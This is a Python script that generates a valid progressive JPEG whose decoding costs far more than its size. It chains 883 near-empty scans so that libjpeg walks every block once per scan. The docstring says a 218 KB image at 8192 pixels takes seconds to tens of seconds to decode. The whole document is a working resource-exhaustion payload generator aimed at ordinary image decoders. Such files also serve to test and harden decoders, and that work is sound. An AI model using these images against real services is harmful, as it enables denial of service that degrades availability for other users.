#!/usr/bin/env python3
# SPDX-License-Identifier: GPL-3.0-or-later
"""Writes a valid progressive JPEG whose decoding costs far more than its size.

    make-many-scans-jpeg.py SIDE [MAX_AL] > out.jpg

A SIDE × SIDE grey picture, all coefficients zero, coded in the longest valid
progression: the DC scan, then for each of the 63 AC coefficients a first scan
at point transform MAX_AL (13 by default) and one refinement scan per bit,
883 scans in all. Each scan is a few bytes of end-of-band runs, yet libjpeg
walks every block of the picture for each one, so decoding time grows with
scans × blocks: SIDE 4096 gives 67 KB, SIDE 8192 gives 218 KB and seconds to
tens of seconds of decoding.
"""
import struct
import sys

side = int(sys.argv[1]) if len(sys.argv) > 1 else 4096
max_al = int(sys.argv[2]) if len(sys.argv) > 2 else 13
out = bytearray(b"\xff\xd8")


def segment(marker, payload):
    out.extend(b"\xff" + bytes([marker]) + struct.pack(">H", len(payload) + 2) + payload)


def huffman_table(class_id, counts, symbols):
    return bytes([class_id]) + bytes(counts + [0] * (16 - len(counts))) + bytes(symbols)


class BitWriter:
    def __init__(self):
        self.acc, self.count, self.data = 0, 0, bytearray()

    def put(self, value, bits):
        for i in range(bits - 1, -1, -1):
            self.acc = self.acc << 1 | (value >> i) & 1
            self.count += 1
            if self.count == 8:
                self.data.append(self.acc)
                if self.acc == 0xFF:
                    self.data.append(0)  # byte stuffing
                self.acc, self.count = 0, 0

    def bytes(self):
        while self.count:
            self.put(1, 1)
        return bytes(self.data)


segment(0xDB, bytes([0]) + bytes([1] * 64))  # quantisation table 0: all ones
segment(0xC2, struct.pack(">BHHB", 8, side, side, 1) + bytes([1, 0x11, 0]))  # progressive, one component
# DC: one 1-bit code for "difference 0"; AC: the 15 end-of-band-run symbols, 4 bits each.
segment(0xC4, huffman_table(0x00, [1], [0x00]) + huffman_table(0x10, [0, 0, 0, 15], [n << 4 for n in range(15)]))

blocks = ((side + 7) // 8) ** 2


def scan(ss, se, ah, al, data):
    segment(0xDA, bytes([1, 1, 0x00, ss, se, ah << 4 | al]))
    out.extend(data)


dc = BitWriter()
for _ in range(blocks):
    dc.put(0, 1)
scan(0, 0, 0, 0, dc.bytes())

runs = BitWriter()
left = blocks
while left:
    run = min(left, 32767)
    n = run.bit_length() - 1
    runs.put(n, 4)
    runs.put(run - (1 << n), n)
    left -= run
ac = runs.bytes()

count = 1
for k in range(1, 64):
    scan(k, k, 0, max_al, ac)
    count += 1
    for al in range(max_al, 0, -1):
        scan(k, k, al, al - 1, ac)
        count += 1
out.extend(b"\xff\xd9")
sys.stdout.buffer.write(out)
print(f"{count} scans, {len(out)} bytes", file=sys.stderr)
